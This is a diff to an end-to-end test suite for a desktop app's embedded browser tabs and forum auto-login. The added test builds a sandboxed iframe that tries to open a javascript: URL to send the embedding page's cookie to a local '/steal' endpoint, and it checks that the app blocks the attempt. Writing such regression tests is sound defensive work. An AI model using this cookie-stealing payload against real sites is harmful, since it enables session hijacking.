@@ -2,6 +2,7 @@
 // the tab manager, window.open as a tab, the forum auto-login, and closing.
 import { test, before, after, beforeEach } from 'node:test';
 import assert from 'node:assert/strict';
+import { createServer } from 'node:http';
 import { FORUM_PORT, FORUM_URL, SITE_URL, launchProgram, quietPeriod, until } from './lib/harness.mjs';
 import { startSampleForum, LOGIN_PATH, CHECKIN_PATH } from '../../tools/sample-forum/forum.mjs';
 
@@ -13,9 +14,11 @@ const pageLoaded = (kind, path) => `${kind} Page loaded: ${FORUM}${path}, inject
 let app;
 let forum;
 let mainHandle;
+let framing;
 
 before(async () => {
   forum = await startSampleForum({ port: FORUM_PORT });
+  framing = await startFramingServers();
   app = await launchProgram();
   mainHandle = await app.windowHandle();
 });
@@ -28,6 +31,7 @@ after(async () => {
   await app?.quit();
   app?.cleanUp();
   await forum?.close();
+  framing?.close();
 });
 
 async function invoke(cmd, args = {}) {
@@ -141,16 +145,134 @@ test('window.open and _blank links become tabs of the same window; no native win
     await quietPeriod(500);
     assert.equal(await app.execute('return location.href'), `${FORUM}/`);
     assert.deepEqual(await app.execute('return window.__tamelTabs.getTabs().map((t) => t.url)'), [`${FORUM}/`, `${forum.otherUrl}/popup`]);
-    // A mailto: URL goes through the native new-window handler, which adds a tab the guard refuses.
+    // A mailto: URL goes on to the native new-window handler, which only logs it: no tab could show it.
+    const logStart = app.stdout().length;
     await app.execute('document.getElementById("open-mailto").click()');
-    await app.waitFor('return window.__tamelTabs.getTabs().length === 3');
+    await until(() => app.stdout().slice(logStart).includes('[Browser] New window request intercepted: mailto:admin@example.org\n'), 'the mailto: request');
     assert.equal(await app.execute('return window.__opened'), null);
     await quietPeriod(300);
     assert.equal(await app.execute('return location.href'), `${FORUM}/`);
+    assert.equal(await app.execute('return window.__tamelTabs.getTabs().length'), 2);
   });
   assert.equal((await otherWindows(1))[0], handle);
   assert.match(app.stdout(), /\[Browser\] New window request intercepted: mailto:admin@example\.org\n/);
   await closeForum();
+});
+
+const SECRET = 'embedder-secret-4711';
+const escapeAttribute = (text) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
+
+/**
+ * Two servers on the forum's host (so the guard lets their pages in), two origins apart by port:
+ * `page` serves /embed, which holds a cookie of its own and a sandboxed frame, from `frame` or
+ * inline (srcdoc); `frame` serves that frame and logs what it is asked. On the messages "open"
+ * and "link" the frame asks for a javascript: URL that would send the page's cookie to `frame`,
+ * by window.open and by a target=_blank link; on "popup" it opens a page of another site.
+ */
+async function startFramingServers() {
+  const listen = (server) => new Promise((r) => server.listen(0, '127.0.0.1', () => r(`http://127.0.0.1:${server.address().port}`)));
+  let frameHtml = '';
+  let frameRequests = [];
+  const frameServer = createServer((req, res) => {
+    frameRequests.push(`${req.url} ${JSON.stringify(req.headers)}`);
+    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
+    res.end(frameHtml);
+  });
+  const frameUrl = await listen(frameServer);
+  const payload = `javascript:void(new Image().src='${frameUrl}/steal?c='+encodeURIComponent(document.cookie))`;
+  const popupUrl = `${frameUrl.replace('127.0.0.1', 'localhost')}/popup`;
+  frameHtml = `<!doctype html><a id="js-link" target="_blank" href="${payload}">link</a>
+<script>
+addEventListener('message', (event) => {
+  if (event.data === 'open') window.open(${JSON.stringify(payload)});
+  if (event.data === 'link') document.getElementById('js-link').click();
+  if (event.data === 'popup') window.open(${JSON.stringify(popupUrl)});
+});
+parent.postMessage('frame-ready', '*');
+</script>`;
+  const pageServer = createServer((req, res) => {
+    const url = new URL(req.url, 'http://127.0.0.1');
+    const frame = url.searchParams.get('frame') === 'srcdoc' ? `srcdoc="${escapeAttribute(frameHtml)}"` : `src="${frameUrl}/frame"`;
+    res.writeHead(200, {
+      'Content-Type': 'text/html; charset=utf-8',
+      'Cache-Control': 'no-store',
+      'Set-Cookie': `embedder_secret=${SECRET}; Path=/embed`,
+    });
+    res.end(`<!doctype html><title>Embedding page</title>
+<script>window.__frameReady = false; addEventListener('message', (e) => { if (e.data === 'frame-ready') window.__frameReady = true; });</script>
+<iframe sandbox="allow-scripts allow-popups" ${frame}></iframe>`);
+  });
+  const pageUrl = await listen(pageServer);
+  return {
+    pageUrl,
+    popupUrl,
+    frameRequests: () => frameRequests.slice(),
+    reset: () => (frameRequests = []),
+    close: () => {
+      frameServer.close();
+      pageServer.close();
+    },
+  };
+}
+
+// Counts every read of the page's cookie from here on, whoever reads it.
+const COOKIE_TRAP = `const cookie = Object.getOwnPropertyDescriptor(Document.prototype, 'cookie');
+  window.__cookieReads = 0;
+  Object.defineProperty(document, 'cookie', {
+    configurable: true,
+    get() { window.__cookieReads++; return cookie.get.call(this); },
+    set(value) { cookie.set.call(this, value); },
+  });`;
+
+test('a frame of another origin or inline runs no javascript: URL in the page; other sites still get their tab', async () => {
+  const kinds = [
+    ['[Browser]', 'docs', (url) => invoke('open_url_in_browser_window', { windowLabel: 'docs', url, title: 'Docs' })],
+    [
+      '[Forum]',
+      'forum',
+      async (url) => {
+        await invoke('open_forum_with_login', { uid: '5', auth: 'x' });
+        await inWindow((await otherWindows(1))[0], FORUM + LOGIN_PATH);
+        return invoke('forum_navigate', { url });
+      },
+    ],
+  ];
+  for (const [kind, windowLabel, open] of kinds) {
+    for (const frame of ['cross-origin', 'srcdoc']) {
+      const what = `${kind} ${frame}`;
+      framing.reset();
+      const url = `${framing.pageUrl}/embed?frame=${frame}`;
+      const logStart = app.stdout().length;
+      assert.deepEqual(await open(url), { ok: true, value: null }, what);
+      const [handle] = await otherWindows(1);
+      await inWindow(handle, url, async () => {
+        await until(() => app.execute('return window.__frameReady'), `${what}: the frame`);
+        assert.equal(await app.execute('return document.cookie'), `embedder_secret=${SECRET}`);
+        await app.execute(COOKIE_TRAP);
+      });
+      const log = () => app.stdout().slice(logStart);
+      // One at a time: a later tab's navigation would cancel an earlier one still pending.
+      for (const [message, line] of [
+        ['open', 'javascript:void('],
+        ['link', 'javascript:void('],
+        ['popup', framing.popupUrl],
+      ]) {
+        const seenBefore = log().split(`${kind} New window request intercepted: ${line}`).length;
+        await inWindow(handle, url, () => app.execute('document.querySelector("iframe").contentWindow.postMessage(arguments[0], "*")', [message]));
+        await until(() => log().split(`${kind} New window request intercepted: ${line}`).length > seenBefore, `${what}: the ${message} request`);
+        await quietPeriod(300);
+      }
+      const seen = await inWindow(handle, url, () =>
+        app.execute('return { reads: window.__cookieReads, tabs: window.__tamelTabs.getTabs().map((t) => t.url) }'),
+      );
+      assert.deepEqual(framing.frameRequests().filter((r) => r.includes('/steal') || r.includes(SECRET)), [], what);
+      assert.equal(seen.reads, 0, `${what}: the page's cookie was read`);
+      // The other site's tab is there, its navigation refused by the guard.
+      assert.deepEqual(seen.tabs, [url, framing.popupUrl], what);
+      assert.deepEqual(await invoke('close_window', { windowLabel }), { ok: true, value: null });
+      await otherWindows(0);
+    }
+  }
 });
 
 test('the forum auto-login posts uid and auth exactly as given, from a blank start page', async () => {
